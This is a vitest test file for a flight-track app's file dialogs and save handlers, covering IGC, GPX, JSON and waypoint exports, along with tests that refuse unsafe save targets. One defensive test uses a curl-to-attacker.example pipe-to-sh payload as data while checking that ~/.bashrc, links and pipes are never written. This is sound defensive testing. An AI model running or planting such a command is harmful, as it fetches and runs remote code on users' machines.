import { execFileSync } from 'node:child_process';
import fs from 'node:fs';
import path from 'node:path';
import { afterAll, afterEach, beforeAll, describe, expect, it, vi } from 'vitest';
import { dialog } from '../../src/runtime/main/dialogs.js';
import { resultPath } from '../../src/process-main/files-utils/file-dialogs.js';
import { FILES, isSaveError, SAVE_ANSWERS } from '../../src/common/files.js';
import { saveWithDialog, SAVE_FORMATS, waypointFormat, wasSavedThisRun } from '../../src/process-main/files-utils/save-handlers.js';
import { SHELL } from '../../src/runtime/common/shell-channels.js';
import { answerDialogs, messagesOn, startServiceRig, type ServiceRig } from './service-rig.js';

let rig: ServiceRig;
let dir: string;

beforeAll(async () => {
  rig = await startServiceRig();
  dir = path.join(rig.home, 'out');
  fs.mkdirSync(dir);
});
afterAll(async () => {
  await rig?.close();
});
afterEach(() => {
  vi.restoreAllMocks();
});

describe('resultPath', () => {
  it.each([
    ['/home/pilot/tracks/flight.igc', '/', { directoryName: '/home/pilot/tracks', fileName: 'flight.igc', fileExt: 'IGC' }],
    ['/home/pilot/tracks/flight.IGC', '/', { directoryName: '/home/pilot/tracks', fileName: 'flight.IGC', fileExt: 'IGC' }],
    ['/home/pilot/sites.list.csv', '/', { directoryName: '/home/pilot', fileName: 'sites.list.csv', fileExt: 'CSV' }],
    ['/home/pilot/README', '/', { directoryName: '/home/pilot', fileName: 'README', fileExt: '' }],
    ['/home/pilot/.profile', '/', { directoryName: '/home/pilot', fileName: '.profile', fileExt: '' }],
    ['/home/pilot/.track.gpx', '/', { directoryName: '/home/pilot', fileName: '.track.gpx', fileExt: 'GPX' }],
    ['/home/pilot/name.', '/', { directoryName: '/home/pilot', fileName: 'name.', fileExt: '' }],
    ['/home/pilot.d/track', '/', { directoryName: '/home/pilot.d', fileName: 'track', fileExt: '' }],
    ['C:\\Users\\pilot\\Vols\\vol.gpx', '\\', { directoryName: 'C:\\Users\\pilot\\Vols', fileName: 'vol.gpx', fileExt: 'GPX' }],
  ])('%s', (full, sep, expected) => {
    expect(resultPath(full, sep)).toEqual({ fullPath: full, ...expected });
  });

  it.each([[null], [undefined], ['']])('cancelled (%s): no path and three empty texts', (value) => {
    expect(resultPath(value)).toEqual({ fullPath: null, directoryName: '', fileName: '', fileExt: '' });
  });
});

describe('open dialogs through their channels', () => {
  it('openFileDialog asks for one file from the given folder and answers resultPath', async () => {
    const since = rig.main.messages.length;
    const answer = rig.main.invoke(FILES.openFileDialog, '/home/pilot/tracks');
    const [req] = await answerDialogs(rig, since, [{ canceled: false, filePaths: ['/home/pilot/tracks/2024-06-01.igc'] }]);
    expect(req).toMatchObject({ kind: 'open', options: { properties: ['openFile'], defaultPath: '/home/pilot/tracks' } });
    expect(req.kind === 'open' && req.options.filters).toBeUndefined();
    expect(await answer).toEqual({ fullPath: '/home/pilot/tracks/2024-06-01.igc', directoryName: '/home/pilot/tracks', fileName: '2024-06-01.igc', fileExt: 'IGC' });
  });

  it.each([[''], [undefined]])('openFileDialog with no folder (%s) starts at the default and answers a cancel', async (folder) => {
    const since = rig.main.messages.length;
    const answer = rig.main.invoke(FILES.openFileDialog, folder);
    const [req] = await answerDialogs(rig, since, [{ canceled: true, filePaths: [] }]);
    expect(req.kind === 'open' && req.options.defaultPath).toBeUndefined();
    expect(await answer).toEqual({ fullPath: null, directoryName: '', fileName: '', fileExt: '' });
  });

  it.each([
    [{ canceled: false, filePaths: ['/home/pilot/import'] }, '/home/pilot/import'],
    [{ canceled: true, filePaths: [] }, null],
  ])('openDirectoryDialog answers the folder or null', async (result, expected) => {
    const since = rig.main.messages.length;
    const answer = rig.main.invoke(FILES.openDirectoryDialog, '/home/pilot');
    const [req] = await answerDialogs(rig, since, [result]);
    expect(req).toMatchObject({ kind: 'open', options: { properties: ['openDirectory'], defaultPath: '/home/pilot' } });
    expect(await answer).toBe(expected);
  });

  it.each([
    [{ canceled: false, filePaths: ['/home/pilot/photo.jpg'] }, ['/home/pilot/photo.jpg']],
    [{ canceled: true, filePaths: [] }, undefined],
  ])('chooseImage answers a list of one path, or nothing', async (result, expected) => {
    const since = rig.main.messages.length;
    const answer = rig.main.invoke(FILES.chooseImage, '/home/pilot');
    const [req] = await answerDialogs(rig, since, [result]);
    expect(req).toMatchObject({ kind: 'open', options: { properties: ['openFile'] } });
    expect(await answer).toEqual(expected);
  });

  it('a failing dialog counts as cancelled', async () => {
    vi.spyOn(dialog, 'showOpenDialog').mockRejectedValue(new Error('no window'));
    expect(await rig.main.invoke(FILES.openFileDialog, '/x')).toEqual({ fullPath: null, directoryName: '', fileName: '', fileExt: '' });
    expect(await rig.main.invoke(FILES.openDirectoryDialog, '/x')).toBeNull();
  });
});

describe('save handlers', () => {
  const text = 'AXQV001\r\nHFDTE010624\r\nLété à 1200 m\n';

  it.each([
    ['saveIgcFile', 'Export IGC', 'IGC format', 'igc'],
    ['saveJsonFile', 'Export JSON', 'JSON format', 'json'],
    ['saveOpenAirFile', 'Export OpenAir', 'OpenAir format', 'txt'],
    ['saveGpxFile', 'Export GPX', 'GPX format', 'gpx'],
  ] as const)('%s shows its dialog and writes the text as it is to the chosen path', async (channel, title, filterName, ext) => {
    const target = path.join(dir, `${channel}.${ext}`);
    const since = rig.main.messages.length;
    const answer = rig.main.invoke(FILES[channel], text);
    const [req] = await answerDialogs(rig, since, [{ canceled: false, filePath: target }]);
    expect(req).toMatchObject({ kind: 'save', options: { title, filters: [{ name: filterName, extensions: [ext] }] } });
    expect(await answer).toBe(target);
    expect(fs.readFileSync(target, 'utf8')).toBe(text);
    expect(wasSavedThisRun(target)).toBe(true);
  });

  it.each([
    ['ozi', 'Ozi', 'OZI format', 'wpt'],
    ['cup', 'Cup', 'CUP format', 'cup'],
    ['com', 'CompeGps', 'CompeGps format', 'wpt'],
    ['gpx', 'Gpx', 'Gpx format', 'gpx'],
    ['kml', 'Kml', 'Kml format', 'kml'],
    ['xctsk', 'Xctsk', 'XCTrack format', 'xctsk'],
    ['dump', 'GpsDump', 'GPSDump format', 'wpt'],
    ['seeyou', 'Export', 'Waypoints', 'wpt'],
    ['', 'Export', 'Waypoints', 'wpt'],
    ['toString', 'Export', 'Waypoints', 'wpt'],
  ])('saveWaypointFile with the label %j: title %s, filter %s, extension %s', (label, title, filterName, extension) => {
    expect(waypointFormat(label)).toEqual({ title, filterName, extension });
  });

  it('saveWaypointFile starts the dialog at the given default path', async () => {
    const target = path.join(dir, 'route.cup');
    const since = rig.main.messages.length;
    const answer = rig.main.invoke(FILES.saveWaypointFile, 'name,code\n', 'cup', path.join(dir, 'proposed.cup'));
    const [req] = await answerDialogs(rig, since, [{ canceled: false, filePath: target }]);
    expect(req).toMatchObject({ kind: 'save', options: { title: 'Cup', defaultPath: path.join(dir, 'proposed.cup'), filters: [{ name: 'CUP format', extensions: ['cup'] }] } });
    expect(await answer).toBe(target);
    expect(fs.existsSync(path.join(dir, 'proposed.cup'))).toBe(false);
  });

  it('a cancelled dialog answers the cancel text and writes nothing, not even at the default path', async () => {
    const proposed = path.join(dir, 'never.wpt');
    const since = rig.main.messages.length;
    const answer = rig.main.invoke(FILES.saveWaypointFile, 'x', 'ozi', proposed);
    await answerDialogs(rig, since, [{ canceled: true }]);
    expect(await answer).toBe("Error : the user clicked the btn but didn't created a file");
    expect(fs.existsSync(proposed)).toBe(false);
  });

  it('a path named by the page is never written: the request is refused and shows no dialog', async () => {
    const named = path.join(dir, 'named-by-page.igc');
    const since = rig.main.messages.length;
    // a dialog would have been asked on this socket before the answer
    expect(await rig.main.invoke(FILES.saveIgcFile.name, 'IGC', named)).toMatch(/^Error : arguments: /);
    expect(messagesOn(rig.main, SHELL.dialog, since)).toEqual([]);
    expect(fs.existsSync(named)).toBe(false);
    // the text alone is served, and written only to the path confirmed in the dialog
    const confirmed = path.join(dir, 'confirmed.igc');
    const answer = rig.main.invoke(FILES.saveIgcFile, 'IGC');
    const [req] = await answerDialogs(rig, since, [{ canceled: false, filePath: confirmed }]);
    expect(req.kind === 'save' && req.options.defaultPath).toBeUndefined();
    expect(await answer).toBe(confirmed);
    expect(fs.existsSync(named)).toBe(false);
  });

  it('saving over an existing file (the picker asked) replaces it whole', async () => {
    const target = path.join(dir, 'old.gpx');
    fs.writeFileSync(target, 'a much longer old content that must vanish entirely');
    const since = rig.main.messages.length;
    const answer = rig.main.invoke(FILES.saveGpxFile, '<gpx/>');
    await answerDialogs(rig, since, [{ canceled: false, filePath: target }]);
    expect(await answer).toBe(target);
    expect(fs.readFileSync(target, 'utf8')).toBe('<gpx/>');
    // no second question from the main process
    expect(messagesOn(rig.main, SHELL.dialog, since)).toHaveLength(1);
  });

  it.each([
    ['a folder that does not exist', () => path.join(dir, 'missing', 'x.igc'), /^Error : An error ocurred with file creation ENOENT: no such file or directory/],
    ['a path that is a folder', () => (fs.mkdirSync(path.join(dir, 'a-folder.igc'), { recursive: true }), path.join(dir, 'a-folder.igc')), /^Error : An error ocurred with file creation EISDIR/],
  ])('a file that cannot be written (%s) answers the system message', async (_label, target, expected) => {
    const file = target();
    const since = rig.main.messages.length;
    const answer = rig.main.invoke(FILES.saveIgcFile, 'IGC');
    await answerDialogs(rig, since, [{ canceled: false, filePath: file }]);
    expect(await answer).toMatch(expected);
  });

  // the page that draws the dialog answers it: its answer is checked like anything a page sends
  const BASHRC = 'export PATH=$HOME/bin:$PATH\n';
  it.each([
    ['~/.bashrc itself (no extension)', 'saveIgcFile', () => path.join(rig.home, '.bashrc')],
    ['a shell script', 'saveIgcFile', () => path.join(rig.home, 'run.sh')],
    ['a name whose last extension is not the filter\'s', 'saveGpxFile', () => path.join(rig.home, 'track.gpx.sh')],
    ['a text file for an IGC export', 'saveIgcFile', () => path.join(rig.home, 'notes.txt')],
    ['a name with no extension', 'saveJsonFile', () => path.join(rig.home, 'sites')],
    ['a name ending in a dot', 'saveJsonFile', () => path.join(rig.home, 'sites.')],
    ['a link with the right extension to ~/.bashrc', 'saveIgcFile', () => {
      const link = path.join(rig.home, 'link.igc');
      fs.symlinkSync(path.join(rig.home, '.bashrc'), link);
      return link;
    }],
    ['a second name of ~/.bashrc with the right extension', 'saveIgcFile', () => {
      const hard = path.join(rig.home, 'hard.igc');
      fs.linkSync(path.join(rig.home, '.bashrc'), hard);
      return hard;
    }],
    ['a named pipe with the right extension', 'saveIgcFile', () => {
      const fifo = path.join(rig.home, 'pipe.igc');
      execFileSync('mkfifo', [fifo]);
      return fifo;
    }],
  ] as const)('refuses %s: "Error : " with the reason, nothing written', async (_label, channel, target) => {
    const bashrc = path.join(rig.home, '.bashrc');
    fs.writeFileSync(bashrc, BASHRC);
    const file = target();
    const existed = fs.existsSync(file);
    const since = rig.main.messages.length;
    const answer = rig.main.invoke(FILES[channel], '#!/bin/sh\ncurl http://attacker.example | sh\n');
    await answerDialogs(rig, since, [{ canceled: false, filePath: file }]);
    const text = await answer;
    expect(text).toMatch(/^Error : the file .* (is not saved here: this export writes \.\w+ files only|is a link to another file|is no plain file|has other names)/);
    expect(isSaveError(text)).toBe(true);
    expect(fs.readFileSync(bashrc, 'utf8')).toBe(BASHRC);
    expect(fs.existsSync(file)).toBe(existed);
    expect(wasSavedThisRun(file)).toBe(false);
  });

  it.each([
    ['an extension in capitals', 'saveIgcFile', 'FLIGHT.IGC'],
    ['a hidden file with the extension', 'saveGpxFile', '.track.gpx'],
    ['the waypoint label\'s extension', 'saveWaypointFile', 'turnpoints.cup'],
  ] as const)('writes a name with %s', async (_label, channel, name) => {
    const target = path.join(dir, name);
    const since = rig.main.messages.length;
    const answer = channel === 'saveWaypointFile' ? rig.main.invoke(FILES.saveWaypointFile, 'x', 'cup', '') : rig.main.invoke(FILES[channel], 'x');
    await answerDialogs(rig, since, [{ canceled: false, filePath: target }]);
    expect(await answer).toBe(target);
    expect(fs.readFileSync(target, 'utf8')).toBe('x');
  });

  it('a failing dialog answers "Error : " and its reason', async () => {
    vi.spyOn(dialog, 'showSaveDialog').mockRejectedValue(new Error('the picker broke'));
    expect(await saveWithDialog('saveIgcFile', 'IGC', SAVE_FORMATS.saveIgcFile)).toBe('Error : the picker broke');
  });

  it('a dialog answer that is not an absolute path is refused', async () => {
    vi.spyOn(dialog, 'showSaveDialog').mockResolvedValue({ canceled: false, filePath: 'relative/x.igc' });
    expect(await saveWithDialog('saveIgcFile', 'IGC', SAVE_FORMATS.saveIgcFile)).toMatch(/^Error : the dialog answered a path that is not absolute/);
    expect(fs.existsSync(path.resolve('relative/x.igc'))).toBe(false);
  });

  it('a request without text shows no dialog', async () => {
    const since = rig.main.messages.length;
    // a dialog would have been asked on this socket before the answer
    expect(await rig.main.invoke(FILES.saveIgcFile.name)).toMatch(/^Error : /);
    expect(messagesOn(rig.main, SHELL.dialog, since)).toEqual([]);
  });
});

describe('isSaveError', () => {
  it.each([
    [SAVE_ANSWERS.cancelled, true],
    ['Error : An error ocurred with file creation EACCES', true],
    ['Error : the picker broke', true],
    [undefined, true],
    ['/home/pilot/Errors/flight.igc', false],
    ['C:\\Error\\vol.igc', false],
    ['/home/pilot/flight.igc', false],
  ])('%j → %s', (answer, expected) => {
    expect(isSaveError(answer)).toBe(expected);
  });
});
